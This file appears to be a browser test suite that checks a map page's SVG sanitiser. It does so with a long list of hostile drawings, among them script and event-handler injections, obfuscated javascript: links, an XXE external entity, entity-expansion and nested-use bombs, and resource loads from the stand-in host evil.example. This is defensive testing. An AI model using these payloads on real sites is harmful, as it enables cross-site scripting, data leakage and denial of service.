// Floor drawings written to attack the page, each drawn by the built page in chromium twice: with
// the page's content security policy, and with the page built without it, so that the sanitiser
// alone has to hold. A drawing holds when nothing in it ran (no flag set, no dialog), nothing
// loaded or opened (no request beyond the page, no navigation, no window), and the page still
// answers and draws. `node --import tsx --test map-page/browser-tests/hostileDrawings.test.ts`
import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';

import type { Browser, Page } from 'playwright-core';

import { launchChromium, newMapContext, PAGE_URL, PhonePage } from '../browser/harness';
import { buildMapPage } from '../buildPage';
import type { Level } from '../src/bridge';
import { MAX_USE_COPIES } from '../src/useLimits';

/** What a drawing's script would do if it ran: both are looked for. */
const RUN = 'alert(1);top.pwned=1';
/**
 * draw() expects strayRequests to stay empty, so a single fetch of this address is enough to fail
 * a case.
 */
const EVIL = 'http://evil.example';
/** Without a scheme's colon, which values may not hold, an address still names another site. */
const FAR = '//evil.example';
/**
 * The xlink prefix is declared here because several cases use xlink:href, and XML with an
 * undeclared prefix does not parse. The case with a root in the XHTML namespace replaces this
 * exact xmlns text, so the two must change together.
 */
const SVG_ATTRIBUTES =
  'xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" viewBox="0 0 400 200"';

/** A drawing with one unit, K0_01, and `body`; a vector that needs a tap sits on `#bait`. */
const plan = (body: string, root = '') =>
  `<svg ${SVG_ATTRIBUTES} ${root}><rect id="K0_01" class="unit" x="10" y="10" width="80" height="60"/>${body}</svg>`;

/**
 * Spans x 100 to 390 and y 10 to 190, to the right of the unit, which ends at x = 90, so the
 * centres of the two are different points to tap. Some cases repeat this id within one drawing;
 * draw() then taps the first match.
 */
const BAIT = 'id="bait" x="100" y="10" width="290" height="180"';

/** A link around the bait, with `attributes`. */
const link = (attributes: string) => plan(`<a ${attributes}><rect ${BAIT}/></a>`);

/** Groups nested `depth` deep, each using the one before twice. */
function doubling(depth: number): string {
  // Each level doubles the copies of the one below: g1 draws g0 twice, g2 four times, and g18 2^18
  // = 262,144 times, while the source grows by just one short group per level.
  let defs = '<rect id="g0" width="1" height="1"/>';
  for (let level = 1; level <= depth; level++) {
    defs += `<g id="g${level}"><use href="#g${level - 1}"/><use href="#g${level - 1}" x="1"/></g>`;
  }
  // Content of defs is not drawn by itself, so this one reference from outside is what sets the
  // whole tree of copies going.
  return plan(`<defs>${defs}</defs><use href="#g${depth}"/>`);
}

/**
 * The two optional flags change what draw() expects. Left out, both count as false: the page must
 * log no limit message and must still show K0_01.
 */
interface Case {
  title: string;
  source: string;
  /** The page says in its log that the drawing went over a limit. */
  overLimit?: boolean;
  /** Nothing of it is SVG, so the floor shows empty. */
  blank?: boolean;
}

/**
 * The checks are the same for every entry, so a new case needs only a title and a source, plus a
 * flag where the expected result differs. The sources are built on plan(), which puts K0_01 beside
 * the hostile markup; a sanitiser that dropped the whole floor would therefore fail too. The large
 * drawings without overLimit, such as the 50,000 rectangles, must be drawn without the page
 * reporting a limit.
 */
const CASES: Case[] = [
  // Scripts, however written.
  { title: 'a script', source: plan(`<script>${RUN}</script>`) },
  { title: 'a script in CDATA', source: plan(`<script><![CDATA[${RUN}]]></script>`) },
  { title: 'a module script', source: plan(`<script type="module">${RUN}</script>`) },
  {
    title: 'a script by address',
    source: plan(`<script href="data:text/javascript,${RUN}"/><script xlink:href="${EVIL}/a.js"/>`),
  },
  {
    title: 'a script with an SVG prefix',
    source: plan(`<s:script xmlns:s="http://www.w3.org/2000/svg">${RUN}</s:script>`),
  },
  {
    title: 'an XHTML script',
    source: plan(`<h:script xmlns:h="http://www.w3.org/1999/xhtml">${RUN}</h:script>`),
  },
  {
    title: 'a group that makes XHTML its default namespace',
    source: plan(
      `<g xmlns="http://www.w3.org/1999/xhtml"><script>${RUN}</script><img src="x" onerror="${RUN}"/></g>`,
    ),
  },
  { title: 'a script in capitals', source: plan(`<SCRIPT>${RUN}</SCRIPT>`) },
  {
    title: 'an XML Events handler',
    source: plan(
      `<handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${RUN}</handler>`,
    ),
  },
  // Event handlers.
  { title: 'a handler on the root', source: plan('', `onload="${RUN}"`) },
  { title: 'a load handler', source: plan(`<rect width="5" height="5" onload="${RUN}"/>`) },
  {
    title: 'tap and pointer handlers',
    source: plan(
      `<g onclick="${RUN}" onmousedown="${RUN}" onpointerup="${RUN}"><rect ${BAIT} onmouseover="${RUN}"/></g>`,
    ),
  },
  {
    title: 'handlers on animations',
    source: plan(
      `<rect ${BAIT}><animate attributeName="x" dur="0.1s" onbegin="${RUN}" onend="${RUN}"/>` +
        `<set attributeName="y" to="20" begin="0s" onbegin="${RUN}"/></rect>`,
    ),
  },
  { title: 'an error handler', source: plan(`<image href="x.png" onerror="${RUN}"/>`) },
  { title: 'a handler on a style', source: plan(`<style onload="${RUN}">.a{fill:red}</style>`) },
  {
    title: 'a focus handler that takes the focus',
    source: plan(`<rect ${BAIT} tabindex="0" autofocus="" onfocus="${RUN}" onfocusin="${RUN}"/>`),
  },
  // javascript: and other addresses, in every attribute that takes one.
  { title: 'a javascript: link', source: link(`href="javascript:${RUN}"`) },
  { title: 'a javascript: xlink', source: link(`xlink:href="javascript:${RUN}"`) },
  {
    title: 'a javascript: link under another prefix',
    source: link(`xmlns:l="http://www.w3.org/1999/xlink" l:href="javascript:${RUN}"`),
  },
  {
    title: 'a javascript: link in odd case and spacing',
    source: link(`href="  JaVaScRiPt:${RUN}"`),
  },
  { title: 'a javascript: link with a tab inside', source: link(`href="java&#x09;script:${RUN}"`) },
  { title: 'a javascript: link in entities', source: link(`href="&#106;avascript&#58;${RUN}"`) },
  {
    title: 'a data: link to a page',
    source: link(`href="data:text/html,&lt;script&gt;${RUN}&lt;/script&gt;"`),
  },
  { title: 'a link to another site', source: link(`href="${EVIL}/" target="_blank"`) },
  {
    title: 'javascript: in references',
    source: plan(
      `<use href="javascript:${RUN}"/><use xlink:href="javascript:${RUN}"/>` +
        `<image href="javascript:${RUN}" width="9" height="9"/>` +
        `<linearGradient id="a" href="javascript:${RUN}"/><pattern id="b" xlink:href="javascript:${RUN}"/>`,
    ),
  },
  {
    title: 'javascript: in paint, mask, clip, filter, marker and cursor',
    source: plan(
      ['fill', 'stroke', 'mask', 'clip-path', 'filter', 'marker-end', 'cursor']
        .map((name) => `<rect ${BAIT} ${name}="url(javascript:${RUN})"/>`)
        .join('') +
        `<rect ${BAIT} style="fill:url('javascript:${RUN}');cursor:url(javascript:x)"/>`,
    ),
  },
  {
    title: 'a filter picture by address',
    source: plan(
      `<filter id="f"><feImage href="javascript:${RUN}"/><feImage xlink:href="${EVIL}/f.png"/></filter>` +
        `<rect ${BAIT} filter="url(#f)"/>`,
    ),
  },
  {
    title: 'animations that rewrite a link',
    source: plan(
      `<a><animate attributeName="href" values="javascript:${RUN}"/>` +
        `<set attributeName="xlink:href" to="javascript:${RUN}"/><rect ${BAIT}/></a>`,
    ),
  },
  {
    title: 'an animation that writes a handler',
    source: plan(`<rect ${BAIT}><set attributeName="onclick" to="${RUN}"/></rect>`),
  },
  // Pages inside the drawing.
  {
    title: 'a foreignObject with a page',
    source: plan(
      `<foreignObject width="400" height="200"><body xmlns="http://www.w3.org/1999/xhtml">` +
        `<img src="${EVIL}/i.png" onerror="${RUN}"/><iframe src="javascript:${RUN}"></iframe>` +
        `<iframe srcdoc="&lt;script&gt;${RUN}&lt;/script&gt;"></iframe>` +
        `<link rel="stylesheet" href="${EVIL}/s.css"/><meta http-equiv="refresh" content="0;url=${EVIL}/"/>` +
        `<base href="${EVIL}/"/><object data="${EVIL}/o"></object></body></foreignObject>`,
    ),
  },
  {
    title: 'a foreignObject inside a link',
    source: plan(
      `<a href="javascript:${RUN}"><foreignObject ${BAIT}><div xmlns="http://www.w3.org/1999/xhtml" style="width:100%;height:100%" onclick="${RUN}"/></foreignObject></a>`,
    ),
  },
  // Entities, namespaces and the HTML parser.
  {
    title: 'an entity that writes a script',
    source: `<!DOCTYPE svg [<!ENTITY x "&#60;script&#62;${RUN}&#60;/script&#62;">]>` + plan('&x;'),
  },
  {
    title: 'an external entity',
    source: `<!DOCTYPE svg [<!ENTITY x SYSTEM "${EVIL}/x.xml">]>${plan('<text>&x;</text>')}`,
  },
  {
    title: 'entities that multiply',
    source:
      '<!DOCTYPE svg [<!ENTITY a "aaaaaaaaaa"><!ENTITY b "&a;&a;&a;&a;&a;&a;&a;&a;&a;&a;">' +
      '<!ENTITY c "&b;&b;&b;&b;&b;&b;&b;&b;&b;&b;"><!ENTITY d "&c;&c;&c;&c;&c;&c;&c;&c;&c;&c;">' +
      '<!ENTITY e "&d;&d;&d;&d;&d;&d;&d;&d;&d;&d;"><!ENTITY f "&e;&e;&e;&e;&e;&e;&e;&e;&e;&e;">' +
      '<!ENTITY g "&f;&f;&f;&f;&f;&f;&f;&f;&f;&f;"><!ENTITY h "&g;&g;&g;&g;&g;&g;&g;&g;&g;&g;">]>' +
      plan('<text>&h;&h;&h;&h;&h;&h;&h;&h;&h;&h;</text>'),
  },
  {
    title: 'a style sheet instruction',
    source: `<?xml-stylesheet href="${EVIL}/x.css" type="text/css"?>${plan('')}`,
  },
  {
    title: 'a root in the XHTML namespace',
    source: plan(`<script>${RUN}</script><img src="${EVIL}/i.png" onerror="${RUN}"/>`).replace(
      'xmlns="http://www.w3.org/2000/svg"',
      'xmlns="http://www.w3.org/1999/xhtml"',
    ),
    blank: true,
  },
  {
    title: 'markup that only the HTML parser reads',
    source: plan(
      `</p><style><a title="</style><img src=x onerror=${RUN}>"></a></style>` +
        `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></p></noscript>`,
    ),
  },
  {
    title: 'markup after the drawing',
    source: `${plan('')}<script>${RUN}</script><img src="${EVIL}/i.png" onerror="${RUN}"/>`,
  },
  // Styles that load.
  {
    title: 'a style sheet that imports',
    source: plan(
      `<style>@import url(${EVIL}/a.css); @import '${EVIL}/b.css'; @namespace url(${EVIL}/n);` +
        `.unit{fill:#4a4}</style>`,
    ),
  },
  {
    title: 'a style sheet with fonts and pictures',
    source: plan(
      `<style>@font-face{font-family:x;src:url(${EVIL}/f.woff)} text{font-family:x}` +
        `.unit{fill:url(${FAR}/p.svg#g)} rect{mask:image-set('${FAR}/m.png' 1x)}` +
        `rect{mask:-webkit-image-set('${FAR}/w.png' 1x)} g{mask:image-set('near.png' 1x)}` +
        `rect{mask:-webkit-cross-fade(image-set('${FAR}/c1.png' 1x), image-set('${FAR}/c2.png' 1x), 50%)}` +
        `svg ~ *{background:url(${EVIL}/s.png)} svg{cursor:url(${EVIL}/c.cur),auto}</style>` +
        '<text x="10" y="100">Atlas</text>',
    ),
  },
  {
    title: 'style attributes that load',
    source: plan(
      [
        `mask:image-set('${FAR}/m.png' 1x)`,
        `mask:-webkit-image-set('${FAR}/w.png' 1x)`,
        `mask:image-set('near.png' 1x)`,
        `mask:cross-fade(image-set('${FAR}/a.png' 1x), image-set('${FAR}/b.png' 1x), 50%)`,
        `mask:-webkit-cross-fade(image-set('${FAR}/a.png' 1x), image-set('${FAR}/b.png' 1x), 50%)`,
        `mask-image:url(${EVIL}/i.png)`,
        `mask:url(${FAR}/m.svg#m)`,
        `fill:url(${EVIL}/p.svg#g)`,
        `background:url(${EVIL}/b.png)`,
        `filter:url(${EVIL}/f.svg#f)`,
        `clip-path:url(${EVIL}/c.svg#c)`,
        `fill:u\\72l(${EVIL}/e.png)`,
      ]
        .map((style) => `<rect ${BAIT} style="${style}"/>`)
        .join(''),
    ),
  },
  {
    title: 'presentation attributes that load',
    source: plan(
      `<rect ${BAIT} mask="image-set('${FAR}/m.png' 1x)"/><rect ${BAIT} fill="url(${EVIL}/p.svg#g)"/>` +
        `<rect ${BAIT} mask="-webkit-image-set('${FAR}/w.png' 1x)"/>` +
        `<rect ${BAIT} mask="url(//evil.example/m.svg#m)"/><rect ${BAIT} clip-path="url(${EVIL}/c.svg#c)"/>`,
    ),
  },
  {
    title: 'pictures and sprites from outside',
    source: plan(
      `<image href="${EVIL}/a.png" width="9" height="9"/><image xlink:href="//evil.example/b.png"/>` +
        `<image href="data:image/svg+xml;base64,${Buffer.from(`<svg xmlns="http://www.w3.org/2000/svg"><image href="${EVIL}/c.png"/></svg>`).toString('base64')}"/>` +
        `<use href="${EVIL}/s.svg#a"/><use xlink:href="s.svg#a"/>` +
        `<pattern id="p" href="${EVIL}/p.svg#p"/><linearGradient id="l" xlink:href="${EVIL}/l.svg#l"/>`,
    ),
  },
  // Work without end.
  {
    title: 'the nested-use bomb (2^18 copies in 1,150 bytes)',
    source: doubling(18),
    overLimit: true,
  },
  { title: 'a nested-use bomb of 2^30 copies', source: doubling(30), overLimit: true },
  {
    title: `${MAX_USE_COPIES * 4} uses of a symbol`,
    source: plan(
      '<defs><symbol id="s"><rect width="1" height="1"/></symbol></defs>' +
        '<use href="#s" x="100"/>'.repeat(MAX_USE_COPIES * 4),
    ),
    overLimit: true,
  },
  {
    title: 'uses that copy each other',
    source: plan('<g id="a"><use href="#b"/></g><g id="b"><use href="#a"/><use href="#b"/></g>'),
    overLimit: true,
  },
  {
    title: '50,000 rectangles',
    source: plan(
      Array.from(
        { length: 50_000 },
        (_, i) => `<rect x="${100 + (i % 290)}" y="${i % 190}" width="1" height="1"/>`,
      ).join(''),
    ),
  },
  {
    title: 'groups nested 20,000 deep',
    source: plan(`${'<g>'.repeat(20_000)}${'</g>'.repeat(20_000)}`),
  },
  {
    title: '20,000 style rules',
    source: plan(
      `<style>${Array.from({ length: 20_000 }, (_, i) => `.u${i} rect > text ~ g{fill:#${(i % 4096).toString(16).padStart(3, '0')}}`).join('\n')}</style>`,
    ),
  },
  {
    title: 'a path of a million points',
    source: plan(`<path d="M0 0${' l1 1 l-1 0'.repeat(500_000)}"/>`),
  },
  {
    title: '10,000 texts',
    source: plan(
      Array.from(
        { length: 10_000 },
        (_, i) => `<text x="${i % 400}" y="${i % 200}">${i}</text>`,
      ).join(''),
    ),
  },
];

/**
 * The loop at the bottom registers its tests while these three are still unset, and before() fills
 * them later, so read them only from inside a running hook or test.
 */
let browser: Browser;
/**
 * The page as buildMapPage() returns it. withoutPolicy is the same text with just the policy's
 * meta element cut out, so the two runs differ in nothing else.
 */
let withPolicy = '';
let withoutPolicy = '';

/**
 * Matches from the start of the element to the first closing bracket, so it relies on http-equiv
 * being the first attribute and on the policy text holding no such bracket. Without a global flag,
 * replace() takes out one element.
 */
const POLICY = /<meta http-equiv="Content-Security-Policy"[^>]*>\n?/;

before(async () => {
  // Launching and building do not depend on each other, so they run side by side; nothing is
  // assigned until both have succeeded.
  [browser, withPolicy] = await Promise.all([launchChromium(), buildMapPage()]);
  // If the page wrote its policy in another form, the replacement below would change nothing and
  // the second run would quietly repeat the first. This check turns that into a failure.
  assert.match(withPolicy, POLICY, 'the page has a policy to take away');
  withoutPolicy = withPolicy.replace(POLICY, '');
});

after(async () => {
  // browser is still undefined here when before() failed, hence the optional call.
  await browser?.close();
});

/**
 * Chromium reports handler attributes and `<base>` elements that DOMParser met as breaches of the
 * page's policy, though the document it reads them into never runs or loads anything.
 */
const BLOCKED_IN_PARSING =
  /^(Executing inline event handler|Setting the document's base URI to '[^']*') violates the following Content Security Policy/;
/**
 * Matches the page's own log line, for example "map page: floor 0 is drawn without 12 references
 * over the limits". If the page words it differently, the overLimit cases fail, so change both
 * together.
 */
const OVER_LIMIT = /^map page: floor 0 is drawn without \d+ references over the limits/;

/** Generous: a page that is busy for longer than this is taken as frozen. */
const ANSWER_TIME_LIMIT_MS = 10_000;

/**
 * The hostile drawing is floor 0, and a plain plan is floor 1, which gives answers() somewhere to
 * switch to and back from. The map sizes equal the 400 by 200 viewBox that plan() writes.
 */
const levels = (source: string): Level[] => [
  {
    id: 'level-0',
    no: 0,
    mapWidth: 400,
    mapHeight: 200,
    title: 'MechanicMap-0',
    map: source,
    locations: [],
  },
  {
    id: 'level-1',
    no: 1,
    mapWidth: 400,
    mapHeight: 200,
    title: 'MechanicMap-1',
    map: plan(''),
    locations: [],
  },
];

/** Sends a floor change and waits, within the limit, for the page to report it. */
async function answers(map: PhonePage, floorNo: number): Promise<void> {
  // Counted before sending, so that the wait below cannot be satisfied by a message that was
  // already there.
  const before = (await map.sent()).length;
  await map.send({ action: 'selectFloor', floorNo });
  // The predicate runs inside the page, where this function's variables do not exist, so the count
  // is handed over as n.
  await map.page.waitForFunction((n) => (window.sentToApp?.length ?? 0) > n, before, {
    timeout: ANSWER_TIME_LIMIT_MS,
  });
  // Compares the newest message, not just the count: after a request for floor 1 it must be
  // levelSwitched with data 1, so a page that reports something else fails here.
  assert.deepEqual((await map.sent()).at(-1), { action: 'levelSwitched', data: floorNo });
}

/** Waits, within the limit, until the page has drawn another frame. */
async function draws(page: Page): Promise<void> {
  // Declared outside the promise so that the finally block can reach it.
  let timer: NodeJS.Timeout | undefined;
  // The callback needs the page's main thread to come free, so a page stuck in parsing or layout
  // leaves this promise pending.
  const frame = page.evaluate(
    () => new Promise<void>((done) => requestAnimationFrame(() => done())),
  );
  // evaluate() has no time limit of its own, so a frozen page would hang the test. This promise
  // can only reject, which leaves the race two outcomes: a frame or the error.
  const limit = new Promise<never>((_, fail) => {
    timer = setTimeout(
      () => fail(new Error(`The page drew no frame within ${ANSWER_TIME_LIMIT_MS} ms.`)),
      ANSWER_TIME_LIMIT_MS,
    );
  });
  try {
    await Promise.race([frame, limit]);
  } finally {
    // Without this, the timer of a finished check would stay pending for up to ten seconds and
    // hold the process open.
    clearTimeout(timer);
  }
}

/** Draws the case's floor, taps it, and checks that it held; throws when it did not. */
async function draw(
  html: string,
  { source, overLimit = false, blank = false }: Case,
): Promise<void> {
  // The whole page is passed in as text for PAGE_URL, which is how the same code tests both
  // variants. strayRequests is read only at the end, once the drawing has had its chances to load
  // something.
  const { context, strayRequests } = await newMapContext(browser, { [PAGE_URL]: html });
  const dialogs: string[] = [];
  const errors: string[] = [];
  const logged: string[] = [];
  let windows = 0;
  // Listening on the context rather than on one page also covers windows the drawing opens, and
  // doing so before PhonePage.open() catches the first page from its start. That page counts as a
  // window itself, so the expected total is 1, not 0.
  context.on('page', (page) => {
    windows++;
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      // With a listener attached, a dialog blocks its page until it is answered. Dismissing it
      // lets the case go on to the checks, where the recorded text fails it.
      void dialog.dismiss();
    });
    page.on('pageerror', (error) => errors.push(error.message));
    page.on('console', (message) => {
      const text = message.text();
      // A limit message is kept whatever its console type, so it never counts as an error. Of the
      // rest, errors are kept unless they are the reports that parsing alone causes. A policy
      // report about anything else, such as a blocked picture, stays an error: under the policy it
      // shows that the sanitiser let a reference through.
      if (OVER_LIMIT.test(text)) logged.push(text);
      else if (message.type() === 'error' && !BLOCKED_IN_PARSING.test(text)) errors.push(text);
    });
  });
  try {
    const map = await PhonePage.open(context);
    const navigations: string[] = [];
    // Attached once the page is open, so its own first load is not counted. The event fires for
    // inner frames as well, hence the comparison with the main frame.
    map.page.on('framenavigated', (frame) => {
      if (frame === map.page.mainFrame()) navigations.push(frame.url());
    });
    await map.send({ action: 'init', language: 'en', levels: levels(source), options: {} });
    // Waits for two messages from the page before touching it; answers() later counts from
    // whatever has been sent by then.
    await map.page.waitForFunction(() => (window.sentToApp?.length ?? 0) >= 2, null, {
      timeout: ANSWER_TIME_LIMIT_MS,
    });
    const floor = map.page.locator('.leaflet-vmFloor-pane svg.vm-plan[data-floor="0"]');
    // Waits for "attached" rather than "visible", because a floor may have nothing to show, as in
    // the blank case.
    await floor.waitFor({ state: 'attached', timeout: ANSWER_TIME_LIMIT_MS });
    await draws(map.page);
    // A mouse click at a point reaches whatever lies on top there, so links, handlers and overlays
    // are hit as a finger would hit them. A target that the case lacks, that the sanitiser removed
    // or that has no box is skipped. The click goes to the centre of the box: one starting at x =
    // 100 and 290 wide is clicked at 245.
    for (const target of ['[id="bait"]', '[id="K0_01"]']) {
      const element = floor.locator(target);
      const box = (await element.count()) > 0 ? await element.first().boundingBox() : null;
      if (box) await map.page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
    }
    // Leaving the hostile floor and coming back shows that the page still handles messages after
    // the taps. It also gives delayed effects, such as animation handlers, time to show before the
    // checks below.
    await answers(map, 1);
    await answers(map, 0);
    await draws(map.page);
    // A locator is looked up afresh on each use, so this counts units in the floor as it stands
    // after the switches, not as first drawn.
    assert.equal(await floor.locator('[id="K0_01"]').count(), blank ? 0 : 1, 'the unit beside');
    // RUN writes to top, so a script that ran in an inner frame of the same origin would leave its
    // mark here too.
    assert.equal(await map.page.evaluate(() => (window as { pwned?: unknown }).pwned), undefined);
    assert.deepEqual(dialogs, [], 'dialogs opened');
    assert.deepEqual(strayRequests, [], 'requests for anything outside the page');
    assert.deepEqual(navigations, [], 'the page went elsewhere');
    assert.equal(windows, 1, 'windows opened');
    assert.deepEqual(errors, [], 'errors on the page');
    assert.equal(logged.length > 0, overLimit, `the page's log: ${logged.join(' ') || 'nothing'}`);
  } finally {
    // Runs even when a check throws, so a failed case does not leave a busy page competing with
    // the cases beside it.
    await context.close();
  }
}

// The pages are wrapped in functions because this loop runs while the module loads, before
// before() has built them; plain strings would be captured empty. The const assertion keeps each
// pair a tuple, so mode and html have types of their own.
for (const [mode, html] of [
  ["with the page's content security policy", () => withPolicy],
  ['without it, the sanitiser alone', () => withoutPolicy],
] as const) {
  // Each case has a browser context of its own, so a few can run side by side.
  describe(`hostile floor drawings, ${mode}`, { concurrency: 4 }, () => {
    // Kept per block, so each variant of the page reports its own totals.
    let tried = 0;
    let held = 0;
    // draw() throws when a drawing does not hold, which skips held++, so the gap between the two
    // numbers is the count of failed cases.
    after(() => {
      console.log(`hostile floor drawings, ${mode}: ${tried} tried, ${held} held`);
    });
    for (const hostile of CASES) {
      it(`holds against ${hostile.title}`, async () => {
        tried++;
        await draw(html(), hostile);
        held++;
      });
    }
  });
}
